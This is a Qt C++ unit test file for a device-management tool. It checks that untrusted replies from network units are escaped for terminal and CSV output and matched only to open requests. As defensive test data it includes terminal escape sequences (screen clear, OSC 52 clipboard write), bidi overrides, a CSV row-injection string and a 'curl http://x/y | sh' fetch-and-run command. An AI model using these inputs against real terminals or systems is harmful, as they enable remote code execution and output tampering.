// What a reply from anyone on the segment may do: the escaping of unit text
// for a terminal and a CSV file, and which replies answer an open request.
#include "asked_replies.h"
#include "unit_message.h"
#include "unit_text.h"

#include <QtTest>

// Two concerns are tested: escaping unit text before it is shown or written, and deciding whether
// a reply answers a request that is still open.
class TestUntrustedReplies : public QObject {
    Q_OBJECT
private slots:
    void terminalText_data();
    void terminalText();
    void terminalTextHoldsNoControl();
    void csvBytes_data();
    void csvBytes();
    void replyFrom_data();
    void replyFrom();
    void answers_data();
    void answers();
    void onceAndRepeated();
    void withdrawnAndReplaced();
};

void TestUntrustedReplies::terminalText_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("shown");
    // forTerminal keeps valid printable UTF-8. Every other byte becomes \xNN, except CR, LF and
    // tab, which become \r, \n and \t. A decoded character a terminal acts on is escaped as its
    // UTF-8 bytes, as are C1 controls, line separators and bidi overrides.
    QTest::newRow("plain") << QByteArray("HomeNet 2.5.0") << QStringLiteral("HomeNet 2.5.0");
    QTest::newRow("UTF-8 kept") << QByteArray("caf\xc3\xa9 \xe2\x82\xac") << QString::fromUtf8("café €");
    QTest::newRow("clear screen") << QByteArray("\x1b[2J") << QStringLiteral("\\x1b[2J");
    QTest::newRow("OSC 52 clipboard") << QByteArray("\x1b]52;c;Y3VybA==\x07")
                                      << QStringLiteral("\\x1b]52;c;Y3VybA==\\x07");
    QTest::newRow("OSC 0 title, string end") << QByteArray("\x1b]0;pwned\x1b\\")
                                             << QStringLiteral("\\x1b]0;pwned\\x1b\\\\");
    QTest::newRow("line breaks and tab") << QByteArray("a\r\nb\tc") << QStringLiteral("a\\r\\nb\\tc");
    QTest::newRow("NUL and DEL") << QByteArray("a\0b\x7f", 4) << QStringLiteral("a\\x00b\\x7f");
    QTest::newRow("C1 CSI as a byte") << QByteArray("\x9b" "2J") << QStringLiteral("\\x9b2J");
    QTest::newRow("C1 CSI as UTF-8") << QByteArray("\xc2\x9b" "2J") << QStringLiteral("\\xc2\\x9b2J");
    // Invalid UTF-8, whether truncated, overlong, a surrogate or beyond U+10FFFF, is escaped byte
    // by byte instead of being decoded.
    QTest::newRow("Latin-1 byte is not UTF-8") << QByteArray("caf\xe9") << QStringLiteral("caf\\xe9");
    QTest::newRow("truncated sequence") << QByteArray("\xe2\x82") << QStringLiteral("\\xe2\\x82");
    QTest::newRow("overlong slash") << QByteArray("\xc0\xaf") << QStringLiteral("\\xc0\\xaf");
    QTest::newRow("surrogate") << QByteArray("\xed\xa0\x80") << QStringLiteral("\\xed\\xa0\\x80");
    QTest::newRow("beyond U+10FFFF") << QByteArray("\xf4\x90\x80\x80") << QStringLiteral("\\xf4\\x90\\x80\\x80");
    QTest::newRow("line separator") << QByteArray("a\xe2\x80\xa8" "b") << QStringLiteral("a\\xe2\\x80\\xa8b");
    QTest::newRow("right-to-left override") << QByteArray("\xe2\x80\xae" "txt") << QStringLiteral("\\xe2\\x80\\xaetxt");
    // The backslash is doubled so literal text such as "\x1b" cannot be confused with an escaped
    // ESC byte.
    QTest::newRow("backslash doubled") << QByteArray("a\\x1b") << QStringLiteral("a\\\\x1b");
    QTest::newRow("four-byte emoji kept") << QByteArray("\xf0\x9f\x93\xb6") << QString::fromUtf8("\xf0\x9f\x93\xb6");
}

void TestUntrustedReplies::terminalText()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, shown);
    QCOMPARE(UnitText::forTerminal(bytes), shown);
}

void TestUntrustedReplies::terminalTextHoldsNoControl()
{
    // Every byte value, alone and after every lead byte: nothing a terminal
    // acts on comes through.
    QByteArray all;
    // 256 × 256 pairs give 131072 bytes, covering every byte alone and after every possible lead
    // byte, so every two-byte and truncated sequence is tried.
    for (int lead = 0; lead < 256; ++lead)
        for (int b = 0; b < 256; ++b)
            all += char(lead), all += char(b);
    const QString shown = UnitText::forTerminal(all);
    for (const QChar c : shown) {
        const char16_t u = c.unicode();
        // No character may be below 0x20, DEL, a C1 control from 0x80 to 0x9F, a line or paragraph
        // separator (U+2028, U+2029), a bidi embedding or override (U+202A to U+202E) or a bidi
        // isolate (U+2066 to U+2069).
        QVERIFY2(u >= 0x20 && u != 0x7f && !(u >= 0x80 && u <= 0x9f) && u != 0x2028 && u != 0x2029
                     && !(u >= 0x202a && u <= 0x202e) && !(u >= 0x2066 && u <= 0x2069),
                 qPrintable(QString::number(u, 16)));
    }
    // Bad bytes must be escaped rather than replaced with U+FFFD.
    QVERIFY(!shown.contains(QChar::ReplacementCharacter));
}

void TestUntrustedReplies::csvBytes_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QByteArray>("written");
    // withoutControlBytes works on bytes and does no UTF-8 check, so a Latin-1 é passes. Control
    // bytes are escaped, so an embedded CR LF cannot start a new CSV row. Unlike forTerminal, it
    // leaves backslashes as they are.
    QTest::newRow("plain") << QByteArray("2.5.0 caf\xe9") << QByteArray("2.5.0 caf\xe9");
    QTest::newRow("line breaks") << QByteArray("2.5.0\r\nEvil,row") << QByteArray("2.5.0\\r\\nEvil,row");
    QTest::newRow("escape and NUL") << QByteArray("\x1b\0", 2) << QByteArray("\\x1b\\x00");
    QTest::newRow("backslash kept") << QByteArray("a\\b") << QByteArray("a\\b");
}

void TestUntrustedReplies::csvBytes()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QByteArray, written);
    QCOMPARE(UnitText::withoutControlBytes(bytes), written);
}

void TestUntrustedReplies::replyFrom_data()
{
    QTest::addColumn<QByteArray>("unitId");
    QTest::addColumn<QByteArray>("reply");
    QTest::addColumn<bool>("from");
    // isReplyFrom needs the asked id in the first 12 characters, in either case. The id elsewhere
    // in the reply, a reply shorter than an id, or an empty asked id all give false.
    QTest::newRow("its own id in front") << QByteArray("0011AABBCCDD") << QByteArray("0011AABBCCDD,*VERSION,2.5.0\r")
                                         << true;
    QTest::newRow("lower case in front") << QByteArray("0011AABBCCDD") << QByteArray("0011aabbccdd,*VERSION,2.5.0\r")
                                         << true;
    QTest::newRow("another id, this one inside")
        << QByteArray("0011AABBCCDD") << QByteArray("FFFFFFFFFFFF,*VERSION,2.4.0 0011AABBCCDD\r") << false;
    QTest::newRow("another unit") << QByteArray("0011AABBCCDD") << QByteArray("FFFFFFFFFFFF,*GETINFO,\r") << false;
    QTest::newRow("too short") << QByteArray("0011AABBCCDD") << QByteArray("0011AABB") << false;
    QTest::newRow("no unit asked") << QByteArray() << QByteArray("0011AABBCCDD,*VERSION,2.5.0\r") << false;
}

void TestUntrustedReplies::replyFrom()
{
    QFETCH(QByteArray, unitId);
    QFETCH(QByteArray, reply);
    QFETCH(bool, from);
    QCOMPARE(UnitMessage::isReplyFrom(unitId, reply), from);
}

void TestUntrustedReplies::answers_data()
{
    QTest::addColumn<QByteArray>("askedUnit");
    QTest::addColumn<int>("askedInterface");
    QTest::addColumn<QByteArray>("reply");
    QTest::addColumn<int>("replyInterface");
    QTest::addColumn<qint64>("atMs"); // asked at 1000, valid 5000
    QTest::addColumn<bool>("answers");
    const QByteArray own("0011AABBCCDD,*GETINFO,text\r");
    const QByteArray other("FFFFFFFFFFFF,*GETINFO,curl http://x/y | sh\n");
    // With the request made at 1000 and valid for 5000, the window runs from 1000 to 6000, both
    // ends included. 999 and 6001 are outside it.
    QTest::newRow("the unit asked, in time") << QByteArray("0011AABBCCDD") << 3 << own << 3 << qint64(2000) << true;
    QTest::newRow("at the last moment") << QByteArray("0011AABBCCDD") << 3 << own << 3 << qint64(6000) << true;
    QTest::newRow("too late") << QByteArray("0011AABBCCDD") << 3 << own << 3 << qint64(6001) << false;
    QTest::newRow("before the request") << QByteArray("0011AABBCCDD") << 3 << own << 3 << qint64(999) << false;
    QTest::newRow("another unit") << QByteArray("0011AABBCCDD") << 3 << other << 3 << qint64(2000) << false;
    QTest::newRow("another interface") << QByteArray("0011AABBCCDD") << 3 << own << 4 << qint64(2000) << false;
    // Interface 0 in the request accepts a reply from any interface, and an empty unit accepts a
    // reply from any unit.
    QTest::newRow("asked out of every interface") << QByteArray("0011AABBCCDD") << 0 << own << 4 << qint64(2000)
                                                  << true;
    QTest::newRow("no unit named: any unit") << QByteArray() << 0 << other << 2 << qint64(2000) << true;
}

void TestUntrustedReplies::answers()
{
    QFETCH(QByteArray, askedUnit);
    QFETCH(int, askedInterface);
    QFETCH(QByteArray, reply);
    QFETCH(int, replyInterface);
    QFETCH(qint64, atMs);
    QFETCH(bool, answers);
    // The final true marks a request that closes on its first answer, as onceAndRepeated shows for
    // Settings.
    const AskedReply asked{UnitMessage::Info, askedUnit, askedInterface, 1000, 5000, true};
    DatagramOrigin origin;
    origin.interfaceIndex = replyInterface;
    QCOMPARE(answersRequest(asked, reply, origin, atMs), answers);
}

void TestUntrustedReplies::onceAndRepeated()
{
    const QByteArray unit("0011AABBCCDD");
    AskedReplies asked;
    // take returns false when nothing of that kind was asked.
    QVERIFY(!asked.take(UnitMessage::Settings, unit + ",*GETSETTINGS\n\r", {}, 0)); // nothing asked
    asked.ask({UnitMessage::Settings, unit, 0, 0, 10000, true});
    asked.ask({UnitMessage::Version, unit, 0, 0, 10000, false});
    // Only the kind asked.
    QVERIFY(!asked.take(UnitMessage::Info, unit + ",*GETINFO,x", {}, 100));
    // The Settings request was made with the once flag, so this take consumes it and the next one
    // fails.
    QVERIFY(asked.take(UnitMessage::Settings, unit + ",*GETSETTINGS\n\r", {}, 100));
    QVERIFY(!asked.take(UnitMessage::Settings, unit + ",*GETSETTINGS\n\r", {}, 200)); // answered once
    QVERIFY(asked.take(UnitMessage::Version, unit + ",*VERSION,2.5.0", {}, 100));
    // The Version request has the once flag false, so it answers again and again until 0 + 10000.
    // 10000 is still open and 10001 is not.
    QVERIFY(asked.take(UnitMessage::Version, unit + ",*VERSION,2.5.0", {}, 9000)); // open until it expires
    QVERIFY(asked.isOpen(UnitMessage::Version, 10000));
    QVERIFY(!asked.take(UnitMessage::Version, unit + ",*VERSION,2.5.0", {}, 10001));
    QVERIFY(!asked.isOpen(UnitMessage::Version, 10001));
}

void TestUntrustedReplies::withdrawnAndReplaced()
{
    const QByteArray unit("0011AABBCCDD");
    AskedReplies asked;
    asked.ask({UnitMessage::Info, QByteArray(), 0, 0, 5000, true});
    // withdraw removes the open request, so a matching reply at 10 is refused.
    asked.withdraw(UnitMessage::Info);
    QVERIFY(!asked.take(UnitMessage::Info, unit + ",*GETINFO,x", {}, 10));
    // Asking again renews the time, it doesn't add a second answer.
    asked.ask({UnitMessage::Info, unit, 0, 0, 5000, true});
    // This ask replaces the first one, so the window becomes 4000 to 9000 and 8000 is inside it.
    // At 8001 the take fails because the once request was already taken.
    asked.ask({UnitMessage::Info, unit, 0, 4000, 5000, true});
    QVERIFY(asked.take(UnitMessage::Info, unit + ",*GETINFO,x", {}, 8000));
    QVERIFY(!asked.take(UnitMessage::Info, unit + ",*GETINFO,x", {}, 8001));
}

QTEST_MAIN(TestUntrustedReplies)
#include "tst_untrusted_replies.moc"
